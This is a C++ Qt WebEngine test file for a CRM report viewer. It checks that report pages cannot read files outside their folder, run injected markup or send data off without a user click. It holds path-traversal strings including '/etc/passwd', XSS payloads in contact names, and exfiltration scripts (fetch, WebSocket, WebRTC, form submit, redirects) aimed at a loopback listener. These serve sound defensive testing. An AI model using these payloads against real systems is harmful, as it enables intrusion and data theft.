#include <GWContact.h>
#include <GWNote.h>

#include <QDeadlineTimer>
#include <QHostAddress>
#include <QNetworkDatagram>
#include <QTcpServer>
#include <QTcpSocket>
#include <QUdpSocket>
#include <QWebEngineProfile>
#include <QWebEngineSettings>

#include <DLPObjectKRF.h>

#include "KRTReportRequestInterceptor.h"
#include "ReportFixture.h"

namespace {

class ReportSafetyTest : public ReportFixture
{
protected:
    void SetUp() override
    {
        ReportFixture::SetUp();
        writeFile(dir.filePath("secret.html"), "<p>TOPSECRET page</p>");
        writeFile(dir.filePath("secret.css"), "/* TOPSECRET */ #probe { width: 77px }");
        folder = addReport(QStringLiteral("r"),
                           {{QStringLiteral("index.html"), "<p>inside</p>"},
                            {QStringLiteral("style.css"), "p { color: red }"},
                            {QStringLiteral("sub/inner.html"), "<p>inner</p>"}});
        ASSERT_TRUE(QFile::link(dir.path(), folder + "/link"));
        ASSERT_TRUE(QFile::link(dir.filePath("secret.html"), folder + "/linked.html"));
        ASSERT_TRUE(QFile::link(dir.filePath("secret.css"), folder + "/linked.css"));
    }
    QString folder;
};

// Ways to write a page outside the report's folder in the action part of a report URL.
const QStringList kTraversalCorpus{"../secret",
                                   "../secret.html",
                                   "..%2fsecret.html",
                                   "%2e%2e/secret.html",
                                   "%2e%2e%2fsecret.html",
                                   "%2E%2E%2Fsecret.html",
                                   ".%2e/secret.html",
                                   "sub/../../secret.html",
                                   "sub/..%2f..%2fsecret.html",
                                   "./../secret.html",
                                   "sub/./../../secret",
                                   "..%5csecret.html",
                                   "..\\secret.html",
                                   "%252e%252e/secret.html",
                                   "%c0%ae%c0%ae/secret.html",
                                   "..%00/secret.html",
                                   "%2f%2e%2e%2fsecret.html",
                                   "/etc/passwd",
                                   "%2fetc%2fpasswd",
                                   "link/secret.html",
                                   "link/secret",
                                   "linked.html",
                                   "linked",
                                   "sub/../link/secret.html",
                                   "....//secret.html",
                                   "..;/secret.html",
                                   "index.html/../../secret.html",
                                   "%2e%2e",
                                   "~/../../etc/passwd",
                                   "sub%2f..%2f..%2fsecret.html"};

// Each form must either resolve to a file under the report's folder or be refused with an error
// text.
TEST_F(ReportSafetyTest, NoFormOfActionReadsATemplateOutsideTheReportsFolder)
{
    makeView();
    DLReportWrapper* wrapper = controller->reportWrapperForUniqueURLName("r");
    // The canonical path is needed because the temporary folder may itself be reached through a
    // link. The closing slash keeps a neighbour such as "r2" from passing as "r".
    const QString root = QFileInfo(folder).canonicalFilePath() + QLatin1Char('/');
    // Keeps the loops below from passing on a list that has been emptied or cut short.
    ASSERT_GE(kTraversalCorpus.size(), 20);
    for (const QString& form : kTraversalCorpus) {
        const QUrl url(QStringLiteral("krwreport://r/") + form);
        QString error;
        const QString path = KRTReportViewController::templatePathForAction(
            wrapper, KRTReportViewController::actionForURL(url, wrapper), &error);
        EXPECT_TRUE(path.isEmpty() || path.startsWith(root)) << form.toStdString() << " -> " << path.toStdString();
        // An empty path is a refusal, and a refusal without a message would leave the user with no
        // explanation.
        EXPECT_FALSE(path.isEmpty() && error.isEmpty()) << form.toStdString();
    }
    // The counterpart: a page in a subfolder is still found, so refusing everything would not
    // pass.
    EXPECT_TRUE(KRTReportViewController::templatePathForAction(wrapper, "sub/inner").startsWith(root));

    // Through the web view: each form shows the report's own page or an error page, never the secret.
    for (const QString& form : kTraversalCorpus) {
        // Read before the load, so that a page rendered for the previous form is not taken for
        // this one.
        const int before = int(renderedPages.size());
        controller->page()->load(QUrl(QStringLiteral("krwreport://r/") + form));
        // Chromium refuses a few forms itself ("%00"): then nothing is rendered at all.
        waitUntil([&] { return renderedPages.size() > before && controller->renderedURL().isEmpty(); }, 3000);
        ASSERT_TRUE(waitUntil([&] { return !controller->page()->isLoading(); }));
        // Looks at both the merge result and the text on the page, as either could show the secret
        // without the other.
        EXPECT_FALSE(controller->mergedString().contains("TOPSECRET")) << form.toStdString();
        EXPECT_FALSE(bodyText().contains("TOPSECRET")) << form.toStdString();
    }
}

TEST_F(ReportSafetyTest, ReportPagesReadNoFilesOutsideTheirFolderNorAnyFileURL)
{
    makeView();
    ASSERT_TRUE(go(QStringLiteral("krwreport://r/index")));
    // Resources of the report's folder are served; escapes are not, nor are file URLs.
    // Style sheets as the probe: a page's own loads, and the secret one would widen #probe.
    js(QStringLiteral(
           "window.got = {}; var probe = document.createElement('div'); probe.id = 'probe';"
           "document.body.appendChild(probe);"
           "function load(key, url) { var l = document.createElement('link'); l.rel = 'stylesheet';"
           "  l.onload = function () { got[key] = 'loaded'; }; l.onerror = function () { got[key] = 'refused'; };"
           "  l.href = url; document.head.appendChild(l); }"
           "['style.css', '..%2fsecret.css', '%2e%2e/secret.css', 'linked.css', 'link/secret.css',"
           " '%252e%252e/secret.css', 'sub/..%2f..%2fsecret.css'].forEach(function (p) { load(p, 'krwreport://r/' + "
           "p); });"
           "load('file', '")
       + QUrl::fromLocalFile(dir.filePath("secret.css")).toString() + QStringLiteral("'); 1"));
    ASSERT_TRUE(jsUntil(QStringLiteral("Object.keys(got).length === 8")));
    EXPECT_EQ(js("Object.keys(got).filter(function (k) { return got[k] === 'loaded'; }).join()").toString(),
              QStringLiteral("style.css"));
    EXPECT_NE(js("getComputedStyle(probe).width").toString(), QStringLiteral("77px"));
    EXPECT_EQ(js("getComputedStyle(document.querySelector('p')).color").toString(), QStringLiteral("rgb(255, 0, 0)"));

    QWebEngineSettings* settings = controller->page()->profile()->settings();
    EXPECT_FALSE(settings->testAttribute(QWebEngineSettings::LocalContentCanAccessFileUrls));
    EXPECT_FALSE(settings->testAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls));
    EXPECT_TRUE(controller->page()->profile()->isOffTheRecord());

    using I = KRTReportRequestInterceptor;
    const QUrl report("krwreport://r/index");
    EXPECT_FALSE(I::allowsRequest(QUrl("https://example.com/x.js"), report, false));
    EXPECT_FALSE(I::allowsRequest(QUrl("file:///etc/passwd"), report, false));
    EXPECT_TRUE(I::allowsRequest(QUrl("krwreport://r/style.css"), report, false));
    EXPECT_FALSE(I::allowsRequest(QUrl("https://example.com/"), report, true)); // links open outside the view
}

TEST_F(ReportSafetyTest, MessagesSentShowsAContactsMarkupAsTextNewestFirst)
{
    // The host's own report, as it ships.
    const QString shipped = QStringLiteral(WRENLO_HOST_REPORTS_DIR) + "/MessagesSent";
    const QString copy = QDir(reports).filePath("MessagesSent");
    QDir().mkpath(copy);
    for (const QString& name : QDir(shipped).entryList(QDir::Files))
        ASSERT_TRUE(QFile::copy(shipped + "/" + name, copy + "/" + name));

    auto* contact = qobject_cast<GWContact*>(context()->createObjectForEntityNamed("Contact"));
    contact->setValueForKey(QStringLiteral("<img src=x onerror=\"window.pwned=1\">"), "firstName");
    contact->setValueForKey(QStringLiteral("<script>window.pwned=2</script>"), "lastName");
    GWCategory* sms = krtCreateCategoryIfNeccessaryWithName(contact, "SMS");
    const QDateTime now = QDateTime::currentDateTimeUtc();
    for (const auto& [text, age] : QList<QPair<QString, int>>{{"older <b>bold</b>", 3600}, {"newest &amp; last", 60}}) {
        GWNote* note = contact->createAndAddToNotes();
        note->setTitle("SMS");
        note->setCategory(sms);
        note->setPlainTextRepresentation(text);
        note->setValueForKey(now.addSecs(-age), "creationDate");
    }
    context()->saveChanges();
    mainWindow()->reloadContacts();

    makeView();
    ASSERT_TRUE(go(QStringLiteral("krwreport://messagessent/"), QStringLiteral("krwreport://messagessent/")));
    const QString text = bodyText();
    EXPECT_TRUE(text.contains("<img src=x onerror=\"window.pwned=1\"> <script>window.pwned=2</script>"))
        << text.toStdString();
    EXPECT_TRUE(text.contains("older <b>bold</b>"));
    EXPECT_LT(text.indexOf("newest &amp; last"), text.indexOf("older <b>bold</b>"));
    EXPECT_TRUE(text.contains("2 messages"));
    EXPECT_TRUE(
        js("window.pwned === undefined && document.querySelectorAll('body img, body b, body script').length === 0")
            .toBool());

    // The contact's link selects it in the database window.
    const QString href = QStringLiteral("crm://ShowObject/Contact/%1").arg(contact->primaryKeyValue().toLongLong());
    EXPECT_EQ(js("document.querySelector('h3 a').getAttribute('href')").toString(), href);
    ASSERT_TRUE(userClick(QStringLiteral("h3 a")));
    EXPECT_TRUE(waitUntil([&] { return mainWindow()->selectedContacts() == QList<GWContact*>{contact}; }));
}

// Pages that try to send what they show somewhere: to a loopback listener that must hear
// nothing, or to the browser or mail program without the user's click.
class NothingLeavesTest : public ReportSafetyTest
{
protected:
    void SetUp() override
    {
        ReportSafetyTest::SetUp();
        ASSERT_TRUE(tcp.listen(QHostAddress::LocalHost, 0));
        ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
        QObject::connect(&tcp, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* socket = tcp.nextPendingConnection()) {
                ++connections;
                socket->deleteLater();
            }
        });
        QObject::connect(&udp, &QUdpSocket::readyRead, [this] {
            while (udp.hasPendingDatagrams()) {
                udp.receiveDatagram();
                ++datagrams;
            }
        });
    }

    QByteArray http(const QByteArray& path) const
    {
        return "http://127.0.0.1:" + QByteArray::number(tcp.serverPort()) + path;
    }

    QTcpServer tcp;
    QUdpSocket udp;
    int connections = 0;
    int datagrams = 0;
};

TEST_F(NothingLeavesTest, NoPageSendsAnythingOffItselfWithoutTheUsersClick)
{
    const QByteArray listener = http("/leak?secret=TOPSECRET");
    const QByteArray ws = "ws://127.0.0.1:" + QByteArray::number(tcp.serverPort()) + "/leak";
    const QByteArray stun = "stun:127.0.0.1:" + QByteArray::number(udp.localPort());
    const QByteArray turn = "turn:127.0.0.1:" + QByteArray::number(tcp.serverPort()) + "?transport=tcp";
    const QByteArray rtc = "function rtc(w) { try { var pc = new w.RTCPeerConnection({iceServers: [{urls: ['" + stun
        + "']}, {urls: ['" + turn
        + "'], username: 'u', credential: 'c'}]}); pc.createDataChannel('x');"
          " pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); } catch (e) { } }";
    const QList<QPair<QString, QByteArray>> pages{
        {"blob.html",
         "<script>location = URL.createObjectURL(new Blob(['<img src=\"" + listener
             + "\">'], {type: 'text/html'}));</script>"},
        {"data.html", "<script>location = 'data:text/html,<img src=\"" + listener + "\">';</script>"},
        {"shared.html",
         "<script>try { new SharedWorker(URL.createObjectURL(new Blob(['fetch(\"" + listener + "\"); importScripts(\""
             + listener + "\");'], {type: 'text/javascript'}))); } catch (e) { }</script>"},
        {"worker.html",
         "<script>try { new Worker(URL.createObjectURL(new Blob(['fetch(\"" + listener
             + "\")'], {type: 'text/javascript'}))); } catch (e) { }</script>"},
        {"fetch.html",
         "<script>fetch('" + listener + "').catch(function () {}); new Image().src = '" + listener
             + "'; try { new WebSocket('" + ws + "'); } catch (e) { }</script>"},
        {"rtc.html", "<script>" + rtc + " rtc(window);</script>"},
        {"rtcframe.html",
         "<script>" + rtc
             + " var f = document.createElement('iframe'); document.body.appendChild(f);"
               " rtc(f.contentWindow);</script>"},
        {"script.html", "<script>location = '" + listener + "';</script>"},
        {"refresh.html", "<meta http-equiv=refresh content=\"0; url=" + listener + "\">"},
        {"form.html",
         "<form id=f action=\"" + http("/leak")
             + "\"><input name=secret value=TOPSECRET></form><script>f.submit();</script>"},
        {"mail.html",
         "<a id=m href=\"mailto:x@example.com?body=TOPSECRET\">m</a><script>m.click();"
         " setTimeout(function () { location = 'mailto:y@example.com?body=TOPSECRET'; }, 50);</script>"},
        {"object.html", "<script>location = 'crm://ShowObject/Contact/1';</script>"},
        {"qrc.html", "<script>location = 'qrc:/qtwebchannel/qwebchannel.js';</script>"},
        {"unknown.html", "<script>location = 'wrenlo-unknown://x/TOPSECRET';</script>"},
        {"about.html", "<script>location = 'about:srcdoc';</script>"},
    };
    addReport(QStringLiteral("x"), pages);
    makeView();
    const QList<GWContact*> selected = mainWindow()->selectedContacts();
    for (const auto& [file, content] : pages) {
        const QString page = QStringLiteral("krwreport://x/") + QFileInfo(file).completeBaseName();
        const int before = int(renderedPages.size());
        controller->page()->load(QUrl(page));
        ASSERT_TRUE(waitUntil([&] { return renderedPages.size() > before && controller->renderedURL().isEmpty(); }))
            << page.toStdString();
        // Long enough for a request, a datagram or an opened URL to have arrived.
        QDeadlineTimer settle(700);
        waitUntil([&] { return settle.hasExpired(); }, 2000);
        EXPECT_EQ(connections, 0) << page.toStdString();
        EXPECT_EQ(datagrams, 0) << page.toStdString();
        EXPECT_TRUE(openedURLs.isEmpty()) << page.toStdString() << ": " << openedURLs.join(' ').toStdString();
        EXPECT_EQ(mainWindow()->selectedContacts(), selected) << page.toStdString();
        // The page did not leave the report.
        EXPECT_EQ(controller->page()->url().scheme(), QStringLiteral("krwreport"))
            << page.toStdString() << " went to " << controller->page()->url().toString().toStdString();
        openedURLs.clear();
    }
    EXPECT_FALSE(js("typeof RTCPeerConnection === 'function'").toBool());

    using I = KRTReportRequestInterceptor;
    const QUrl report("krwreport://r/index");
    EXPECT_FALSE(I::allowsRequest(QUrl("https://example.com/"), report, true));
    EXPECT_FALSE(I::allowsRequest(QUrl(QString::fromLatin1(listener)), QUrl("blob:krwreport://x/1"), false));
    EXPECT_FALSE(I::allowsRequest(QUrl("krwreport://x/style.css"), QUrl("https://example.com/"), false));
    EXPECT_TRUE(I::allowsRequest(QUrl("krwreport://x/style.css"), report, false));
}

TEST_F(NothingLeavesTest, ExternalLinksOpenOnTheUsersClickOnly)
{
    addReport(QStringLiteral("x"),
              {{"index.html",
                "<a id=m href=\"mailto:ann@example.com\" style=\"display:block;width:300px;height:40px\">m</a>"
                "<a id=w href=\"https://example.com/page\" style=\"display:block;width:300px;height:40px\">w</a>"}});
    makeView();
    ASSERT_TRUE(go(QStringLiteral("krwreport://x/index")));
    js("document.getElementById('m').click(); document.getElementById('w').click()");
    QDeadlineTimer settle(500);
    waitUntil([&] { return settle.hasExpired(); }, 2000);
    EXPECT_TRUE(openedURLs.isEmpty());
    for (const QString& id : {QStringLiteral("#m"), QStringLiteral("#w")}) {
        const qsizetype before = openedURLs.size();
        ASSERT_TRUE(userClick(id));
        ASSERT_TRUE(waitUntil([&] { return openedURLs.size() > before; })) << id.toStdString();
    }
    ASSERT_EQ(openedURLs.size(), 2);
    EXPECT_EQ(openedURLs.first(), QStringLiteral("mailto:ann@example.com"));
    EXPECT_EQ(openedURLs.last(), QStringLiteral("https://example.com/page"));
    EXPECT_EQ(connections, 0);
}

TEST_F(ReportSafetyTest, MessagesSentShowsTheContactsAPageAtATime)
{
    const QString shipped = QStringLiteral(WRENLO_HOST_REPORTS_DIR) + "/MessagesSent";
    const QString copy = QDir(reports).filePath("MessagesSent");
    QDir().mkpath(copy);
    for (const QString& name : QDir(shipped).entryList(QDir::Files))
        ASSERT_TRUE(QFile::copy(shipped + "/" + name, copy + "/" + name));
    // Two full pages and five more, named so that they sort in the order they were made.
    GWCategory* sms = nullptr;
    for (int i = 0; i < 205; ++i) {
        auto* contact = qobject_cast<GWContact*>(context()->createObjectForEntityNamed("Contact"));
        contact->setValueForKey(QStringLiteral("Zz%1").arg(i, 3, 10, QLatin1Char('0')), "lastName");
        if (!sms)
            sms = krtCreateCategoryIfNeccessaryWithName(contact, "SMS");
        GWNote* note = contact->createAndAddToNotes();
        note->setTitle("SMS");
        note->setCategory(sms);
        note->setPlainTextRepresentation(QStringLiteral("text %1").arg(i));
    }
    context()->saveChanges();
    makeView();

    const struct
    {
        const char* url;
        int sections;
        const char* first;
        const char* page;
        bool previous, next;
    } pages[] = {
        {"krwreport://messagessent/", 100, "Zz000", "Page 1 of 3", false, true},
        {"krwreport://messagessent/index?page=2", 100, "Zz100", "Page 2 of 3", true, true},
        {"krwreport://messagessent/index?page=3", 5, "Zz200", "Page 3 of 3", true, false},
        {"krwreport://messagessent/index?page=99", 5, "Zz200", "Page 3 of 3", true, false}, // the last there is
        {"krwreport://messagessent/index?page=x", 100, "Zz000", "Page 1 of 3", false, true},
    };
    for (const auto& p : pages) {
        ASSERT_TRUE(go(QString::fromLatin1(p.url), QString::fromLatin1(p.url))) << p.url;
        EXPECT_EQ(js("document.querySelectorAll('section.contact').length").toInt(), p.sections) << p.url;
        EXPECT_EQ(js("document.querySelector('section.contact h3 a').textContent").toString(), p.first) << p.url;
        EXPECT_TRUE(bodyText().contains(p.page)) << p.url;
        EXPECT_TRUE(bodyText().contains("205 messages")) << p.url;
        EXPECT_EQ(js("!!document.querySelector('nav.pages a[href^=\"index?page=\"]:first-child')"
                     " && document.querySelector('nav.pages a').textContent.indexOf('Previous') >= 0")
                      .toBool(),
                  p.previous)
            << p.url;
        EXPECT_EQ(
            js("Array.from(document.querySelectorAll('nav.pages a')).some(a => a.textContent.indexOf('Next') >= 0)")
                .toBool(),
            p.next)
            << p.url;
    }
    // Following the link goes on to the next page.
    ASSERT_TRUE(go(QStringLiteral("krwreport://messagessent/"), QStringLiteral("krwreport://messagessent/")));
    js("Array.from(document.querySelectorAll('nav.pages a')).find(a => a.textContent.indexOf('Next') >= 0).click()");
    EXPECT_TRUE(waitUntil([&] {
        return js("document.querySelector('section.contact h3 a') && "
                  "document.querySelector('section.contact h3 a').textContent")
                   .toString()
            == "Zz100";
    }));
}

} // namespace
